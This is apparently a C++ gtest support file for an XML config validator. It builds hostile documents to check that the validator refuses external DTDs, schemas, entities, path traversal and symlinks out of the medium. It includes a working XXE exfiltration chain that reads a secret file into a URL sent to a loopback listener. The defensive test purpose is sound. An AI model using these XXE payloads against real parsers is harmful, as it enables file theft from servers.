// The hostile documents, the recording listener and the watched FIFOs.
#include "hostile_config.h"

#include <arpa/inet.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <unistd.h>

#include <cctype>
#include <cerrno>
#include <cstring>

#include <gtest/gtest.h>

namespace hostile_config
{
const char* const kSecret = "ferrule-secret-7f3a";

namespace
{
const char* const kHead = "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n";
const char* const kSchemaNamespace = "xmlns:xs=\"http://www.w3.org/2001/XMLSchema\"";
const char* const kInstanceNamespace = "xmlns:xsi=\"http://www.w3.org/2001/XMLSchema-instance\"";

std::string Replaced(std::string text, const std::string& from, const std::string& to)
{
    for (std::size_t at = text.find(from); at != std::string::npos; at = text.find(from, at + to.size()))
        text.replace(at, from.size(), to);
    return text;
}

// A document validated against the medium's config.dtd, with `subset` as its internal subset.
std::string WithSubset(const std::string& subset, const std::string& caption = "c")
{
    return std::string(kHead) + "<!DOCTYPE config SYSTEM \"config.dtd\" [\n" + subset +
           "]>\n<config><Caption>" + caption + "</Caption></config>\n";
}

// A document that names `schema` (a local file) as its grammar.
std::string WithSchema(const std::string& schema)
{
    return std::string(kHead) + "<config " + kInstanceNamespace +
           "\n        xsi:noNamespaceSchemaLocation=\"" + schema + "\">\n  <Caption>c</Caption>\n</config>\n";
}

// A schema of the config element whose line 3 is `reference`.
std::string SchemaWith(const std::string& reference)
{
    return std::string(kHead) + "<xs:schema " + kSchemaNamespace + ">\n" + reference +
           "\n  <xs:element name=\"config\"/>\n</xs:schema>\n";
}

std::string WithDocumentType(const std::string& systemId)
{
    return std::string(kHead) + "<!DOCTYPE config SYSTEM \"" + systemId +
           "\">\n<config><Caption>c</Caption></config>\n";
}

std::vector<HostileCase> MakeCases()
{
    const std::string grammar = "a grammar outside the medium is not read: ";
    const std::string entity = "an entity outside the medium is not read: ";
    // The exfiltration chain: the served DTD reads the local secret into a URL and loads it.
    const std::string exfiltration = "<!ENTITY % secret SYSTEM \"file://@OUTSIDE@/secret\">\n"
                                     "<!ENTITY % build \"<!ENTITY &#x25; send SYSTEM "
                                     "'http://127.0.0.1:@PORT@/exfil?d=%secret;'>\">\n"
                                     "%build;\n%send;\n";
    return {
        {"external DTD by URL",
         {{"config.xml", WithDocumentType("http://127.0.0.1:@PORT@/config.dtd")}},
         {},
         "",
         "config.xml:2",
         grammar + "http://127.0.0.1:@PORT@/config.dtd"},
        {"external DTD over https",
         {{"config.xml", WithDocumentType("https://127.0.0.1:@PORT@/config.dtd")}},
         {},
         "",
         "config.xml:2",
         grammar + "https://127.0.0.1:@PORT@/config.dtd"},
        {"external DTD over ftp",
         {{"config.xml", WithDocumentType("ftp://127.0.0.1:@PORT@/config.dtd")}},
         {},
         "",
         "config.xml:2",
         grammar + "ftp://127.0.0.1:@PORT@/config.dtd"},
        {"external DTD by a file: URL with a host",
         {{"config.xml", WithDocumentType("file://127.0.0.1:@PORT@@OUTSIDE@/config.dtd")}},
         {},
         "",
         "config.xml:2",
         grammar + "file://127.0.0.1:@PORT@@OUTSIDE@/config.dtd"},
        {"schema by URL (noNamespaceSchemaLocation)",
         {{"config.xml", WithSchema("http://127.0.0.1:@PORT@/config.xsd")}},
         {},
         "",
         "config.xml:3",
         grammar + "http://127.0.0.1:@PORT@/config.xsd"},
        {"schema by URL (schemaLocation)",
         {{"config.xml",
           std::string(kHead) + "<c:config xmlns:c=\"urn:ferrule\" " + kInstanceNamespace +
               "\n          xsi:schemaLocation=\"urn:ferrule http://127.0.0.1:@PORT@/config.xsd\">\n"
               "  <Caption>c</Caption>\n</c:config>\n"}},
         {},
         "",
         "config.xml:3",
         grammar + "http://127.0.0.1:@PORT@/config.xsd"},
        {"schema that includes one by URL",
         {{"config.xml", WithSchema("local.xsd")},
          {"local.xsd", SchemaWith("  <xs:include schemaLocation=\"http://127.0.0.1:@PORT@/more.xsd\"/>")}},
         {},
         "",
         "local.xsd:3",
         grammar + "http://127.0.0.1:@PORT@/more.xsd"},
        {"schema that imports one by URL",
         {{"config.xml", WithSchema("local.xsd")},
          {"local.xsd", SchemaWith("  <xs:import namespace=\"urn:other\" "
                                   "schemaLocation=\"http://127.0.0.1:@PORT@/other.xsd\"/>")}},
         {},
         "",
         "local.xsd:3",
         grammar + "http://127.0.0.1:@PORT@/other.xsd"},
        {"schema that redefines one by URL",
         {{"config.xml", WithSchema("local.xsd")},
          {"local.xsd", SchemaWith("  <xs:redefine schemaLocation=\"http://127.0.0.1:@PORT@/base.xsd\"/>")}},
         {},
         "",
         "local.xsd:3",
         grammar + "http://127.0.0.1:@PORT@/base.xsd"},
        {"entity by a file: URL outside the medium",
         {{"config.xml", WithSubset("<!ENTITY secret SYSTEM \"file://@OUTSIDE@/secret\">\n", "&secret;")}},
         {},
         "",
         "config.xml:5",
         entity + "file://@OUTSIDE@/secret"},
        {"entity by an absolute path outside the medium",
         {{"config.xml", WithSubset("<!ENTITY secret SYSTEM \"@OUTSIDE@/secret\">\n", "&secret;")}},
         {},
         "",
         "config.xml:5",
         entity + "@OUTSIDE@/secret"},
        {"exfiltration chain: a parameter entity loads a DTD from the server",
         {{"config.xml",
           WithSubset("<!ENTITY % remote SYSTEM \"http://127.0.0.1:@PORT@/evil.dtd\">\n%remote;\n")}},
         {},
         exfiltration,
         "config.xml:4",
         entity + "http://127.0.0.1:@PORT@/evil.dtd"},
        {"exfiltration chain from a DTD on the medium",
         {{"config.xml", WithSubset("<!ENTITY % local SYSTEM \"grammars/chain.dtd\">\n%local;\n")},
          {"grammars/chain.dtd", exfiltration}},
         {},
         "",
         "grammars/chain.dtd:2",
         entity + "file://@OUTSIDE@/secret"},
        {"entity by a .. path",
         {{"config.xml", WithSubset("<!ENTITY secret SYSTEM \"../outside/secret\">\n", "&secret;")}},
         {},
         "",
         "config.xml:5",
         entity + "../outside/secret"},
        {"DTD by a .. path through a folder of the medium",
         {{"config.xml", WithDocumentType("grammars/../../outside/config.dtd")},
          {"grammars/readme.txt", "x\n"}},
         {},
         "",
         "config.xml:2",
         grammar + "grammars/../../outside/config.dtd"},
        {"DTD in a folder that is a symbolic link out of the medium",
         {{"config.xml", WithDocumentType("shared/config.dtd")}},
         {{"shared", "@OUTSIDE@"}},
         "",
         "config.xml:2",
         grammar + "shared/config.dtd (the symbolic link shared leads out of it)"},
        {"entity that is a symbolic link out of the medium",
         {{"config.xml", WithSubset("<!ENTITY secret SYSTEM \"notes/secret.txt\">\n", "&secret;")}},
         {{"notes/secret.txt", "../../outside/secret"}},
         "",
         "config.xml:5",
         entity + "notes/secret.txt (the symbolic link notes/secret.txt leads out of it)"},
    };
}
} // namespace

const std::vector<HostileCase>& HostileCases()
{
    static const std::vector<HostileCase> cases = MakeCases();
    return cases;
}

RecordingListener::RecordingListener()
{
    m_listenFd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_in address{};
    address.sin_family = AF_INET;
    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    address.sin_port = 0;
    socklen_t length = sizeof address;
    if (m_listenFd < 0 || ::bind(m_listenFd, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0 ||
        ::listen(m_listenFd, 16) != 0 ||
        ::getsockname(m_listenFd, reinterpret_cast<sockaddr*>(&address), &length) != 0 ||
        ::pipe2(m_stop, O_CLOEXEC) != 0)
    {
        ADD_FAILURE() << "cannot listen on 127.0.0.1: " << std::strerror(errno);
        return;
    }
    m_port = ntohs(address.sin_port);
    m_thread = std::thread([this] { Run(); });
}

RecordingListener::~RecordingListener()
{
    if (m_thread.joinable())
    {
        const char stop = 'x';
        (void)!::write(m_stop[1], &stop, 1);
        m_thread.join();
    }
    for (int fd : {m_listenFd, m_stop[0], m_stop[1]})
        if (fd >= 0)
            ::close(fd);
}

void RecordingListener::Serve(const std::string& path, const std::string& body)
{
    std::lock_guard<std::mutex> lock(m_mutex);
    m_served[path] = body;
}

std::vector<std::string> RecordingListener::Connections() const
{
    std::lock_guard<std::mutex> lock(m_mutex);
    return m_connections;
}

void RecordingListener::Run()
{
    struct Client
    {
        int fd;
        std::size_t index; // in m_connections
        std::string received;
        bool answered = false;
    };
    std::vector<Client> clients;
    for (;;)
    {
        std::vector<pollfd> watched = {{m_stop[0], POLLIN, 0}, {m_listenFd, POLLIN, 0}};
        for (const Client& client : clients)
            watched.push_back({client.fd, POLLIN, 0});
        if (::poll(watched.data(), watched.size(), -1) < 0 && errno != EINTR)
            break;
        if (watched[0].revents != 0)
            break;
        if (watched[1].revents & POLLIN)
        {
            const int fd = ::accept4(m_listenFd, nullptr, nullptr, SOCK_CLOEXEC);
            if (fd >= 0)
            {
                std::lock_guard<std::mutex> lock(m_mutex);
                m_connections.emplace_back();
                clients.push_back({fd, m_connections.size() - 1, "", false});
            }
        }
        for (std::size_t i = 0; i < clients.size(); ++i)
        {
            Client& client = clients[i];
            if ((watched[i + 2].revents & (POLLIN | POLLHUP | POLLERR)) == 0)
                continue;
            char buffer[4096];
            const ssize_t got = ::read(client.fd, buffer, sizeof buffer);
            if (got <= 0)
            {
                ::close(client.fd);
                client.fd = -1;
                continue;
            }
            client.received.append(buffer, static_cast<std::size_t>(got));
            const std::size_t end = client.received.find("\r\n");
            if (end == std::string::npos || client.answered)
                continue;
            const std::string requestLine = client.received.substr(0, end);
            std::string body;
            bool served = false;
            {
                std::lock_guard<std::mutex> lock(m_mutex);
                m_connections[client.index] = requestLine;
                const std::size_t pathStart = requestLine.find(' ');
                const std::size_t pathEnd = requestLine.find(' ', pathStart + 1);
                if (pathStart != std::string::npos && pathEnd != std::string::npos)
                {
                    const auto found =
                        m_served.find(requestLine.substr(pathStart + 1, pathEnd - pathStart - 1));
                    if (found != m_served.end())
                    {
                        body = found->second;
                        served = true;
                    }
                }
            }
            client.answered = true;
            if (!served)
                continue; // the hanging server: the connection stays open, unanswered
            const std::string response =
                "HTTP/1.0 200 OK\r\nContent-Type: application/xml-dtd\r\nContent-Length: " +
                std::to_string(body.size()) + "\r\n\r\n" + body;
            (void)!::write(client.fd, response.data(), response.size());
            ::close(client.fd);
            client.fd = -1;
        }
        std::vector<Client> open;
        for (const Client& client : clients)
            if (client.fd >= 0)
                open.push_back(client);
        clients.swap(open);
    }
    for (const Client& client : clients)
        ::close(client.fd);
}

WatchedFifo::WatchedFifo(const std::string& path, const std::string& text) : m_path(path)
{
    if (::mkfifo(path.c_str(), 0644) != 0)
    {
        ADD_FAILURE() << "mkfifo " << path << ": " << std::strerror(errno);
        return;
    }
    m_thread = std::thread(
        [this, text]
        {
            // Blocks until a reader opens the FIFO; the kernel counts a reader that came and went.
            const int fd = ::open(m_path.c_str(), O_WRONLY | O_CLOEXEC);
            if (fd < 0)
                return;
            if (!m_releasing)
            {
                m_opened = true;
                (void)!::write(fd, text.data(), text.size());
            }
            ::close(fd);
        });
}

WatchedFifo::~WatchedFifo()
{
    if (!m_thread.joinable())
        return;
    // Releases the waiting writer with a reader of our own, which does not count.
    m_releasing = true;
    const int fd = ::open(m_path.c_str(), O_RDONLY | O_NONBLOCK | O_CLOEXEC);
    m_thread.join();
    if (fd >= 0)
        ::close(fd);
}

HostileMedium::HostileMedium(const HostileCase& hostile, RecordingListener& listener)
    : m_case(hostile), m_port(listener.Port())
{
    const std::string example = std::string(FERRULE_SOURCE_DIR) + "/examples/medium";
    test_support::WriteFile(Medium() + "/config.dtd", *test_support::ReadFile(example + "/config.dtd"));
    for (const auto& [name, text] : hostile.files)
        test_support::WriteFile(Medium() + "/" + name, Expand(text));
    for (const auto& [name, target] : hostile.links)
    {
        const std::string link = Medium() + "/" + name;
        ::mkdir(link.substr(0, link.rfind('/')).c_str(), 0755);
        EXPECT_EQ(::symlink(Expand(target).c_str(), link.c_str()), 0) << link << ": " << std::strerror(errno);
    }
    ::mkdir(Outside().c_str(), 0755);
    m_fifos.push_back(std::make_unique<WatchedFifo>(Outside() + "/secret", kSecret));
    m_fifos.push_back(std::make_unique<WatchedFifo>(Outside() + "/config.dtd",
                                                    *test_support::ReadFile(example + "/config.dtd")));
    if (!hostile.servedDtd.empty())
        listener.Serve("/evil.dtd", Expand(hostile.servedDtd));
}

std::string HostileMedium::Expand(const std::string& text) const
{
    return Replaced(Replaced(text, "@PORT@", std::to_string(m_port)), "@OUTSIDE@", Outside());
}

bool HostileMedium::IsRefusal(const std::string& line, const std::string& severity, std::string* why) const
{
    const std::string place = m_case.place + ":";
    const std::string message = ": " + severity + Expand(m_case.message);
    std::size_t at = place.size();
    const bool placed = line.compare(0, place.size(), place) == 0;
    while (placed && at < line.size() && std::isdigit(static_cast<unsigned char>(line[at])))
        ++at;
    if (!placed || at == place.size() || line.compare(at, std::string::npos, message) != 0)
    {
        *why = "expected '" + place + "COLUMN" + message + "', got '" + line + "'";
        return false;
    }
    return true;
}

bool HostileMedium::OutsideOpened() const
{
    for (const auto& fifo : m_fifos)
        if (fifo->Opened())
            return true;
    return false;
}
} // namespace hostile_config
